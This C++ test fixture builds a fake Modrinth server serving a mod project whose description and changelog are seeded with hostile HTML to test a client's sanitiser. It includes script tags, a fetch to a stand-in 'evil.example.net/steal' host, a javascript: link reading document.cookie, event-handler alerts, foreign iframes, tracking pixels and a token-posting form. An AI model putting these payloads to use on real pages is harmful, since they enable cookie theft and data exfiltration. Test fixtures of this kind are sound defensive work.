/*
 * Serves one mod project on Modrinth's API and download hosts whose description mixes ordinary
 * content with scripts, inline handlers, foreign frames and tracking pictures. Project, members,
 * versions, file and pictures are fixed answers built once at registration. Only the search is
 * computed per request: it takes the result of modrinth_search() and adds this project to it. The
 * file's address, size and digests all come from the same constants, so the metadata describes the
 * bytes that are served.
 */
#include "fake_services/discover_services.h"

#include <string>

#include <nlohmann/json.hpp>

#include "fake_services/platform_services.h"
#include "foundation/url.h"
#include "support/test_images.h"

namespace zenvar::testing {
namespace {

using nlohmann::json;

// The html delimiter is needed because the text itself contains a closing bracket followed by a
// quote, as in the onclick attribute, which would end a plain raw string early.
constexpr std::string_view kDescription = R"html(# Thorn Bloom

Vines that climb walls on their own.

<script>document.title = "owned"; fetch("https://evil.example.net/steal")</script>
<p onclick="alert(1)">Read <a href="javascript:alert(document.cookie)">the guide</a> first.</p>

<img src="https://cdn.modrinth.com/data/ThrnBlm1/images/vines.png" alt="Vines on a wall" onerror="alert(2)">
<img src="https://tracker.example.net/pixel.png" alt="Tracker">

<iframe src="https://evil.example.net/frame"><p>framed</p></iframe>
<iframe src="https://www.youtube.com/embed/thornbloom1?start=5"></iframe>

<div style="background: url(https://tracker.example.net/bg.png)">Styled box</div>
<style>body { background: url("https://tracker.example.net/css.png") }</style>
<form action="https://evil.example.net/post"><input name="token" value="x"><button>Send</button></form>

See [the project page](https://modrinth.com/mod/thorn-bloom), [plain http](http://modrinth.com/mod/thorn-bloom)
and [somewhere else](https://evil.example.net/).
)html";

// Appears in the project's version list, in the version itself, in its route and in the file's
// path.
constexpr std::string_view kThornVersionId = "ThB120F1";
constexpr std::string_view kThornFileName = "thorn-bloom-1.0.0.jar";
// Size and seed together determine the file's bytes. The digests in thorn_version() and the body
// served for the download both use them, so they must not be changed in one place only.
constexpr std::uint64_t kThornFileSize = 21'000;
constexpr std::uint64_t kThornFileSeed = 9700;

Answer thorn_json(const json& value) {
  return Answer{.status = 200, .headers = {{"Content-Type", "application/json"}}, .body = value.dump()};
}

Answer thorn_png(std::string bytes) {
  return Answer{.status = 200, .headers = {{"Content-Type", "image/png"}}, .body = std::move(bytes)};
}

// serve_discover_services() cuts the scheme and host off this address to get the route, so it must
// keep beginning with exactly that prefix.
std::string thorn_file_url() {
  return "https://cdn.modrinth.com/data/" + std::string(kHostileProjectId) + "/versions/" + std::string(kThornVersionId) +
         "/" + std::string(kThornFileName);
}

// In a search hit "versions" lists game versions, whereas in thorn_project() it lists version ids
// and the game versions have a field of their own. The id is named differently as well: project_id
// here, id there.
json thorn_hit() {
  return {{"project_id", kHostileProjectId},
          {"slug", kHostileProjectSlug},
          {"title", "Thorn Bloom"},
          {"author", "bramble-folk"},
          {"project_type", "mod"},
          {"downloads", 5100},
          {"follows", 310},
          {"date_modified", "2024-09-09T10:00:00Z"},
          {"categories", json::array({"decoration", "fabric"})},
          {"versions", json::array({"1.20.1"})},
          {"icon_url", kThornBloomIcon},
          {"description", "Climbing vines, with a description that tries every trick."}};
}

json thorn_project() {
  return {{"id", kHostileProjectId},
          {"slug", kHostileProjectSlug},
          {"title", "Thorn Bloom"},
          {"description", "Climbing vines, with a description that tries every trick."},
          {"body", kDescription},
          {"project_type", "mod"},
          {"client_side", "required"},
          {"server_side", "optional"},
          {"categories", json::array({"decoration"})},
          {"game_versions", json::array({"1.20.1"})},
          {"loaders", json::array({"fabric"})},
          {"versions", json::array({kThornVersionId})},
          {"downloads", 5100},
          {"icon_url", kThornBloomIcon},
          {"gallery", json::array({{{"url", kThornBloomGallery}, {"featured", true}, {"title", "Vines"}}})}};
}

// The changelog carries a script too, so this text needs the same handling as the description. The
// empty dependency list is spelled out with json::array(), since bare braces would not give an
// array.
json thorn_version() {
  return {{"id", kThornVersionId},
          {"project_id", kHostileProjectId},
          {"name", "Thorn Bloom 1.0.0"},
          {"version_number", "1.0.0"},
          {"version_type", "release"},
          {"date_published", "2024-09-09T10:00:00Z"},
          {"game_versions", json::array({"1.20.1"})},
          {"loaders", json::array({"fabric"})},
          {"files",
           json::array({{{"filename", kThornFileName},
                         {"url", thorn_file_url()},
                         {"size", kThornFileSize},
                         {"primary", true},
                         {"hashes",
                          {{"sha1", pattern_digest("sha1", kThornFileSize, kThornFileSeed)},
                           {"sha512", pattern_digest("sha512", kThornFileSize, kThornFileSeed)}}}}})},
          {"dependencies", json::array()},
          {"changelog", "<script>alert(3)</script>First release."}};
}

// The platforms' search, with this project first among the mods.
Answer search_with_hostile_project(const RecordedRequest& request) {
  Answer answer = modrinth_search(request);
  json page = json::parse(answer.body.read(0, static_cast<std::size_t>(answer.body.size())));
  std::string facets;
  // The query is attached to an address so that the parser can decode the pairs. If that fails,
  // facets stays empty and the search counts as one for mods.
  if (const auto url = Url::parse("https://api.modrinth.com/?" + request.query)) {
    for (const auto& [key, value] : url->query_pairs()) {
      if (key == "facets") facets = value;
    }
  }
  // Facets arrive as JSON text, and the closing quote belongs to the test: without it
  // "project_type:modpack" would match as well. A search that names no project type includes mods.
  const bool mods = facets.find("\"project_type:") == std::string::npos ||
                    facets.find("\"project_type:mod\"") != std::string::npos;
  if (!mods) return answer;
  // The total grows on every page but the hit is added only to the first, so the count stays the
  // same while paging. A first page of 20 hits out of 40 becomes 21 out of 41, whatever text was
  // searched for.
  page["total_hits"] = page["total_hits"].get<std::uint64_t>() + 1;
  if (page["offset"].get<std::uint64_t>() == 0) page["hits"].insert(page["hits"].begin(), thorn_hit());
  return thorn_json(page);
}

}  // namespace

// Views a constant of the program, so it stays valid throughout.
std::string_view thorn_bloom_description() { return kDescription; }

void serve_discover_services(FakeHttpsServer& server, bool refuse_files) {
  const std::string base = "/v2/project/";
  // The project can be asked for by id or by slug, so each route is registered under both.
  for (const std::string_view name : {kHostileProjectId, kHostileProjectSlug}) {
    server.on("api.modrinth.com", base + std::string(name), thorn_json(thorn_project()));
    server.on("api.modrinth.com", base + std::string(name) + "/members",
              thorn_json(json::array({{{"team_id", "team-thorn"}, {"role", "Owner"}, {"user", {{"username", "bramble-folk"}}}}})));
    server.on("api.modrinth.com", base + std::string(name) + "/version", thorn_json(json::array({thorn_version()})));
  }
  server.on("api.modrinth.com", "/v2/version/" + std::string(kThornVersionId), thorn_json(thorn_version()));
  // With refuse_files only the download changes; the version still lists the file with its size
  // and digests.
  server.on("cdn.modrinth.com", thorn_file_url().substr(std::string_view("https://cdn.modrinth.com").size()),
            refuse_files ? refused_mod_file()
                         : Answer{.headers = {{"Content-Type", "application/octet-stream"}},
                                  .body = Body::pattern(kThornFileSize, kThornFileSeed)});
  server.on("cdn.modrinth.com", "/data/ThrnBlm1/icon.png", thorn_png(encode_png(64, 64, PngPixels::Rgb8)));
  // This is the path of the first picture in the description; the tracking pictures there get no
  // route here.
  server.on("cdn.modrinth.com", "/data/ThrnBlm1/images/vines.png", thorn_png(encode_png(320, 180, PngPixels::Rgb8)));
  // Registered as a function, not a finished answer, because the result depends on each request's
  // facets and offset.
  server.on("api.modrinth.com", "/v2/search", search_with_hostile_project);
}

}  // namespace zenvar::testing
